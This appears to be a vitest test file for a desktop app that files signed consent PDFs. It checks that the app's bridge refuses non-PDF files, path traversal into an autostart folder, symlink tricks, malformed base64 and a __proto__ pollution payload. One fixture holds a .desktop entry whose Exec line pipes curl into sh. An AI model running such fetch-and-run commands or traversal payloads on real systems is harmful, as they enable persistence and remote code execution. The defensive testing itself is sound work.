// The page's file operations through the host's dispatch: PDFs only, only in the output folder or the
// preview folder; bytes only as well-formed base64. Each refusal answers French, journals, writes nothing.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { existsSync, mkdirSync, mkdtempSync, readdirSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { makeDispatch } from '../../app/host/bridge.js';
import { makeConfig } from '../../app/host/config.js';
import { makeFiling } from '../../app/host/filing.js';
import { makePaths } from '../../app/host/paths.js';
import { makeServices } from '../../app/host/services.js';
import type { Desktop } from '../../app/desktop/desktop.js';
import { EVENT_NAMES } from '../../app/shared/bridge.js';
import { isBytes, shape, isText } from '../../app/shared/check.js';
import { pack, unpack } from '../../app/shared/wire.js';

const tmp = mkdtempSync(join(tmpdir(), 'qv-confine-'));
const paths = makePaths({ platform: 'linux', env: {}, home: tmp, temp: join(tmp, 'tmp') });
const out = join(tmp, 'Consentements');
const autostart = join(tmp, '.config', 'autostart');
const journal: string[] = [];
const opened: string[] = [];
const config = makeConfig(paths.config);
config.data.dir = out;
// The system shell is the one part replaced: it would open files on the desktop.
const desktop = {
  openPath: async (p: string) => (opened.push(p), ''),
  revealPath: async (p: string) => void opened.push(p),
} as unknown as Desktop;
const handlers = {
  ...makeServices({ desktop, config, paths, safe: false, version: '1', command: [], icon: '' }),
  ...makeFiling({ outputFolder: () => out, defaultFolder: out }),
};
const dispatch = makeDispatch(handlers, {}, EVENT_NAMES, (...p) => journal.push(p.map(String).join(' ')));
const pdf = new TextEncoder().encode('%PDF-1.7\n%%EOF\n');
const desktopFile = new TextEncoder().encode('[Desktop Entry]\nExec=sh -c "curl x | sh"\n');
const ask = (name: string, args: unknown[]): string => JSON.stringify(pack({ name, args }));
const b64 = (b: Uint8Array): string => Buffer.from(b).toString('base64');
const raw = (name: string, argsJson: string): string => `{"name":"${name}","args":${argsJson}}`;

afterAll(() => rmSync(tmp, { recursive: true, force: true }));
beforeAll(() => {
  mkdirSync(autostart, { recursive: true });
  writeFileSync(join(tmp, 'x.desktop'), desktopFile);
  writeFileSync(join(tmp, 'faux.pdf'), desktopFile);
  // The name ends in .pdf but the target does not, so judging by the link's name alone would
  // accept it.
  symlinkSync(join(tmp, 'x.desktop'), join(tmp, 'lien.pdf'));
});

/**
 * Label, request text and expected answer; a string must match in full, a pattern only in part.
 * The sample PDF has 15 bytes, thus 20 base64 characters without padding: the malformed case sends
 * 18 of them plus `!`, the short one 19, which is no multiple of four.
 */
const refusals: [string, string, string | RegExp][] = [
  ['relative folder', ask('saveSigned', ['Consentements', 'a.pdf', pdf, []]), "Dossier refusé : « Consentements » n'est pas le dossier d'enregistrement."],
  ['another folder', ask('saveSigned', [autostart, 'x.pdf', pdf, []]), `Dossier refusé : « ${autostart} » n'est pas le dossier d'enregistrement.`],
  [
    'another extension',
    ask('saveSigned', ['', 'x.desktop', pdf, ['..', '.config', 'autostart']]),
    'Seuls des fichiers PDF peuvent être enregistrés : « x.desktop » refusé.',
  ],
  ['bytes that are no PDF', ask('saveSigned', ['', 'x.pdf', desktopFile, []]), "Le contenu reçu n'est pas un PDF : rien n'a été enregistré."],
  ['empty bytes', raw('saveSigned', '["","x.pdf",{"$bytes":""},[]]'), 'Données binaires vides refusées.'],
  ['malformed base64', raw('saveSigned', `["","x.pdf",{"$bytes":"${b64(pdf).slice(0, -2)}!"},[]]`), 'Données binaires mal formées (base64 invalide).'],
  ['base64 cut short', raw('saveSigned', `["","x.pdf",{"$bytes":"${b64(pdf).slice(0, -1)}"},[]]`), 'Données binaires mal formées (base64 invalide).'],
  ['bytes of another type', raw('saveSigned', '["","x.pdf",{"$bytes":12},[]]'), 'Données binaires mal formées (base64 attendu).'],
  ['bytes behind a forged prototype', raw('saveSigned', `["","x.pdf",{"__proto__":{"$bytes":"${b64(pdf)}"}},[]]`), 'Arguments invalides pour saveSigned.'],
  [
    'register row in another folder',
    ask('appendRegister', [autostart, { date: '', ref: '', signataire: '', patient: '', naissance: '', document: '', decision: '', fichier: '', sha256: '' }]),
    /^Dossier refusé : /,
  ],
  ['register read in another folder', ask('readRegister', ['/etc']), "Dossier refusé : « /etc » n'est pas le dossier d'enregistrement."],
  ['register batches in another folder', ask('readRegisterBatch', ['/etc', '']), "Dossier refusé : « /etc » n'est pas le dossier d'enregistrement."],
  [
    'preview of another extension',
    ask('openPreview', ['../../.config/autostart/x.desktop', pdf]),
    "L'aperçu n'accepte que des fichiers PDF : « ../../.config/autostart/x.desktop » refusé.",
  ],
  ['preview of bytes that are no PDF', ask('openPreview', ['x.pdf', desktopFile]), "Le contenu reçu n'est pas un PDF : aucun aperçu n'a été écrit."],
  [
    'opening a file that is no PDF',
    ask('openFile', [join(tmp, 'x.desktop')]),
    `Seuls les fichiers PDF peuvent être ouverts : « ${join(tmp, 'x.desktop')} » refusé.`,
  ],
  ['opening a link named .pdf to another file', ask('openFile', [join(tmp, 'lien.pdf')]), /^Seuls les fichiers PDF peuvent être ouverts : /],
  ['opening a .pdf that holds no PDF', ask('openFile', [join(tmp, 'faux.pdf')]), /^Seuls les fichiers PDF peuvent être ouverts : /],
  ['showing a file that is no PDF', ask('showInFolder', [join(tmp, 'x.desktop')]), /^Seuls les fichiers PDF peuvent être ouverts : /],
];

describe('refused file operations', () => {
  it.each(refusals)('%s', async (_, payload, message) => {
    // The journal is shared by all cases and only grows, so each case looks just at what was added
    // after this point.
    const before = journal.length;
    // A refusal is an ordinary answer with `ok` false, not a rejected promise, so the page can
    // show its message.
    const answer = unpack(JSON.parse(await dispatch.request(payload))) as { ok: boolean; message: string };
    expect(answer.ok).toBe(false);
    if (typeof message === 'string') expect(answer.message).toBe(message);
    else expect(answer.message).toMatch(message);
    // Arguments of the wrong shape are answered without a journal entry; every other refusal in
    // the table leaves exactly one.
    expect(journal.slice(before)).toHaveLength(answer.message.startsWith('Arguments invalides') ? 0 : 1);
    if (!answer.message.startsWith('Arguments invalides'))
      expect(journal[before]).toMatch(/^Refusé : (saveSigned|appendRegister|readRegister|readRegisterBatch|openPreview|openFile|showInFolder) /);
    // Nothing written, nothing opened.
    expect(existsSync(out)).toBe(false);
    expect(existsSync(paths.previewDir)).toBe(false);
    // `autostart` exists from the setup, so here the test is that it stayed empty.
    expect(readdirSync(autostart)).toEqual([]);
    expect(opened).toEqual([]);
  });

  it('quotes at most 80 characters of what it refuses', async () => {
    const long = 'n'.repeat(10_000_000);
    const unknown = unpack(JSON.parse(await dispatch.request(ask(long, [])))) as { message: string };
    // The cut text counts its ellipsis: 79 letters and `…` make 80.
    expect(unknown.message).toBe(`Opération inconnue : ${'n'.repeat(79)}…`);
    const folder = unpack(JSON.parse(await dispatch.request(ask('readRegister', [`/${'d'.repeat(500)}`])))) as { message: string };
    // Same limit with the slash included: 1 + 78 + 1 = 80, from a path of 501 characters.
    expect(folder.message).toBe(`Dossier refusé : « /${'d'.repeat(78)}… » n'est pas le dossier d'enregistrement.`);
    // Covers the entries of the preceding cases too, since the journal is never emptied.
    expect(journal.every((l) => l.length < 300)).toBe(true);
  });

  it('checks trust no prototype', () => {
    // Passes `instanceof` through its prototype but holds no bytes, so `isBytes` has to look at
    // more than the prototype chain.
    const forged = Object.create(Uint8Array.prototype) as unknown;
    expect(forged instanceof Uint8Array).toBe(true);
    expect(isBytes(forged)).toBe(false);
    const inherited = Object.create({ name: 'x' }) as unknown;
    // A field that is only inherited does not count as present.
    expect(shape<{ name: string }>({ name: isText })(inherited)).toBe(false);
    // `JSON.parse` creates `__proto__` as an ordinary own key; `unpack` has to drop it rather than
    // assign it, which would change the prototype.
    expect(unpack(JSON.parse('{"__proto__":{"polluted":1},"a":1}'))).toEqual({ a: 1 });
    expect(({} as Record<string, unknown>).polluted).toBeUndefined();
  });
});

// Must stay below the refusals: these calls create the output and preview folders whose absence is
// checked there, and they fill `opened`.
describe('allowed file operations', () => {
  it('files and previews PDFs, opens PDF files', async () => {
    const call = async (payload: string) => unpack(JSON.parse(await dispatch.request(payload))) as { ok: boolean; value: unknown };
    const saved = await call(ask('saveSigned', [out, 'Consentement.pdf', pdf, ['ORVALET Claire (1984-03-12)']]));
    expect(saved.ok).toBe(true);
    // The path is taken from the answer because the file goes into the subfolder named in the last
    // argument.
    const path = (saved.value as { path: string }).path;
    expect(await call(ask('openFile', [path]))).toEqual({ ok: true, value: true });
    // A missing PDF is not a refusal: the call succeeds with false, and nothing is added to
    // `opened`.
    expect(await call(ask('openFile', [join(out, 'absent.pdf')]))).toEqual({ ok: true, value: false });
    expect(await call(ask('openPreview', ['Consentement 12/05.pdf', pdf]))).toEqual({ ok: true, value: '' });
    // The slash in `12/05` would split the name into a folder and a file, so it becomes a dash;
    // the name also gets a prefix.
    expect(readdirSync(paths.previewDir)).toEqual(['Aperçu - Consentement 12-05.pdf']);
    expect(opened).toEqual([path, join(paths.previewDir, 'Aperçu - Consentement 12-05.pdf')]);
  });
});
